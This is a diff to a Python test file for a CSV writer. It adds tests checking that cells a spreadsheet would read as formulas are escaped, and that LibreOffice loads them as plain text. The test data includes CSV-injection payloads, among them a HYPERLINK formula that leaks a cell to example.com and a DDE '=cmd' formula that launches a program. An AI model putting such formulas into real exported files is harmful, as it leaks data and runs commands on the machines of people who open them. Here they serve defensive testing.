@@ -1,4 +1,5 @@
-"""write_csv against Python's csv module reading the file back."""
+"""write_csv against Python's csv module reading the file back, and what a
+spreadsheet program (LibreOffice) makes of it."""
 
 import csv
 import io
@@ -7,6 +8,7 @@ import pytest
 from hypothesis import given, settings
 
 import tabrix
+from helpers import convert_with_libreoffice
 from random_books import book_edits, random_book
 
 
@@ -110,3 +112,48 @@ def test_only_a_sheet_is_taken(book, sheet):
         tabrix.write_csv(book, io.BytesIO())
     with pytest.raises(TypeError, match="argument 'bom'"):
         tabrix.write_csv(sheet, io.BytesIO(), bom=1)
+
+
+# Texts a spreadsheet program would take for formulas (OWASP's list of first
+# characters), each with what the file says with formulas neutralised.
+FORMULA_TEXTS = [
+    ('=HYPERLINK("http://example.com/?leak="&A2,"click")', '"\'=HYPERLINK(""http://example.com/?leak=""&A2,""click"")"'),
+    ("=cmd|' /C calc'!A0", "'=cmd|' /C calc'!A0"),
+    ("+A1 text", "'+A1 text"),
+    ("-A1 text", "'-A1 text"),
+    ("@SUM(1)", "'@SUM(1)"),
+    ("\t=1+1", "'\t=1+1"),
+    ("\r=1+1", '"\'\r=1+1"'),
+]
+
+
+@pytest.fixture
+def formula_texts(sheet):
+    """A row of texts that look like formulas, then numbers that begin
+    with a minus sign."""
+    for col, (text, _) in enumerate(FORMULA_TEXTS, start=1):
+        sheet.cell(1, col).value = text
+    sheet.cell(2, 1).set_value_integer(-5)
+    sheet.cell(2, 2).set_value_number(-2.5)
+    sheet.cell(2, 3, "-1e3")
+    sheet.cell(2, 4, "plain")
+    return sheet
+
+
+def test_texts_that_look_like_formulas_are_neutralised(formula_texts):
+    lines = written(formula_texts).decode().split("\r\n")
+    assert lines[0] == ",".join(field for _, field in FORMULA_TEXTS)
+    assert lines[1] == "-5,-2.5,-1000,plain,,,"
+    kept = read_back(written(formula_texts, escape_formulas=False))
+    assert kept == grid(formula_texts)
+
+
+def test_a_spreadsheet_reads_them_as_texts(tmp_path, formula_texts):
+    path = tmp_path / "injected.csv"
+    tabrix.write_csv(formula_texts, path)
+    openpyxl = pytest.importorskip("openpyxl")
+    converted = convert_with_libreoffice(path, "xlsx", infilter="CSV:44,34,76,1")
+    row, numbers = list(openpyxl.load_workbook(converted).active.iter_rows(max_row=2, max_col=len(FORMULA_TEXTS)))
+    assert [(c.data_type, c.value) for c in row] == [
+        ("s", "'" + text.replace("\r", "\n")) for text, _ in FORMULA_TEXTS]
+    assert [c.value for c in numbers[:4]] == [-5, -2.5, -1000, "plain"]
